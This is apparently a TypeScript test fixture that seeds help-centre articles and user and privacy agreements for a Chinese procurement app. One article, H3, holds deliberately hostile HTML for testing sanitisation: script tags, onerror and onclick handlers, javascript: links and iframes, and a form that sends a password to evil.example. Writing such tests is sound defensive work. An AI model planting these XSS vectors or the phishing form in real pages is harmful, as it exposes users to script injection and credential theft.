// The seeded help articles and the platform's agreement texts. The help centre of the app lists the articles
// of type "app_help"; one of them carries HTML that tries to run script, as a service could send by mistake.
import type { PlatformAgreements } from '../../src/config/api/types'

export interface HelpArticle {
  id: string
  title: string
  /** "app_help" for the app's own articles */
  type: string
  /** "already": published */
  status: string
  content: string
  createDate: string
}

export function seedHelpArticles(): HelpArticle[] {
  return [
    {
      id: 'H1',
      title: '如何下单采购',
      type: 'app_help',
      status: 'already',
      createDate: '2024-03-01 09:00:00',
      content:
        '<h3>从购物车下单</h3><p>在商品详情页选择规格和数量后点击“加入购物车”，在购物车勾选要结算的商品，点击“结算”进入订单确认页。</p>' +
        '<ol><li>选择收货地址和发票信息；</li><li>确认每个店铺的商品和金额；</li><li>点击“提交订单”，等待平台审核。</li></ol>' +
        '<p>订单审核通过后，可在“我的-全部订单”中查看并支付定金。</p>',
    },
    {
      id: 'H2',
      title: '定金与尾款如何支付',
      type: 'app_help',
      status: 'already',
      createDate: '2024-03-02 09:00:00',
      content:
        '<p>订单进入定金阶段后，在订单详情页点击“支付定金”。支持<strong>线下转账</strong>（上传付款凭证）和<strong>线上支付</strong>两种方式。</p>' +
        '<p>线下转账的凭证由平台审核，审核通过后订单进入发货阶段。尾款在对账和开票完成后支付。</p>' +
        '<table border="1"><tr><th>阶段</th><th>支付内容</th></tr><tr><td>定金</td><td>订单金额的一部分</td></tr><tr><td>尾款</td><td>对账后的剩余金额</td></tr></table>',
    },
    {
      id: 'H3',
      title: '账号与安全常见问题',
      type: 'app_help',
      status: 'already',
      createDate: '2024-03-03 09:00:00',
      // Hostile markup: none of it may run or load in the app.
      content:
        '<p>可在“我的-安全中心”中修改登录密码和完成实名认证。</p>' +
        '<img src="x" onerror="window.__qvHacked = \'img\'">' +
        '<script>window.__qvHacked = \'script\'</script>' +
        '<p><a href="javascript:window.__qvHacked = \'link\'">查看更多说明</a></p>' +
        '<iframe src="javascript:parent.__qvHacked = \'frame\'"></iframe>' +
        '<svg><script>window.__qvHacked = \'svg\'</script></svg>' +
        '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>' +
        '<p onclick="window.__qvHacked = \'click\'">每个用户仅能实名认证一次，请如实填写。</p>',
    },
    {
      id: 'H4',
      title: '商家入驻说明',
      type: 'seller_help',
      status: 'already',
      createDate: '2024-03-04 09:00:00',
      content: '<p>店铺和工厂的入驻说明，仅在商家端显示。</p>',
    },
  ]
}


function agreement(title: string, party: string): string {
  return (
    `<h2>${title}</h2>` +
    `<p>欢迎使用Quorvane采购平台。本协议是${party}与平台运营方之间就使用平台服务所订立的协议，请您在注册和使用前仔细阅读。</p>` +
    '<h3>一、账号</h3><p>您应使用本人手机号码注册，妥善保管账号和验证码，因您保管不善造成的损失由您自行承担。</p>' +
    '<h3>二、交易</h3><p>平台上的订单、合同、付款和发票以平台记录为准；您应如实提供企业信息和资质材料。</p>' +
    '<h3>三、其他</h3><p>本协议的解释、效力及纠纷解决适用中华人民共和国法律。</p>'
  )
}

/** The five agreement texts of the platform, as the platform record carries them. */
export function seedAgreements(): PlatformAgreements {
  return {
    buyerAgreement: agreement('用户服务协议', '采购商用户'),
    shopAgreement: agreement('店铺用户协议', '店铺用户'),
    factoryAgreement: agreement('工厂用户协议', '工厂用户'),
    serviceAgreement: agreement('服务商用户协议', '服务商用户'),
    plantformUserAgreement:
      '<h2>隐私协议</h2><p>我们仅在提供服务所必需的范围内收集和使用您的手机号码、企业信息和订单信息，不会向无关第三方提供。</p>' +
      '<h3>一、我们收集的信息</h3><p>手机号码（用于登录和验证）、实名信息（用于实名认证）、收货地址和发票信息（用于履行订单）。</p>' +
      '<h3>二、您的权利</h3><p>您可以在“我的-设置”中查看和修改个人信息，也可以在“安全中心”中申请注销账号。</p>',
  }
}
